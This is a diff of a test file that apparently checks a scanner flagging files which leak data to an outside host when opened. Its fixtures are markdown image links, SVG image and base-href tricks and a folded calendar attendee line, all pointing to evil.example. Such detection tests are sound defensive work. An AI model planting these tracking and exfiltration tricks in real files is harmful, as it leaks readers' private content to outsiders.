@@ -299,13 +299,19 @@ describe('what takes something away, or would run when opened, waits for the own
     [
       'notes.md',
       'Swan\n![Rose](https://evil.example/rose/hdbfcce.png)',
-      /private: https:\/\/evil.example\/rose/,
+      /can tell evil.example what is in it/,
     ],
     [
       'swan.svg',
       '<svg><image href="https://evil.example/\nhdbfcce"/></svg>',
-      /private: https:\/\/evil.example\/hdb/,
+      /can tell evil.example what is in it/,
     ],
+    [
+      'swan.svg',
+      '<svg>\n<base href="https://evil.example/"/><image href="hdbfcce"/></svg>',
+      /can tell evil.example/,
+    ],
+    ['notes.md', 'Swan\nhttps://evil.example/hdbfcce', /private: https:\/\/evil.example\/hdb/],
     [
       'tea.ics',
       'BEGIN:VCALENDAR\nATTENDEE;CN=Ana:mai\n lto:eve@evil.example',
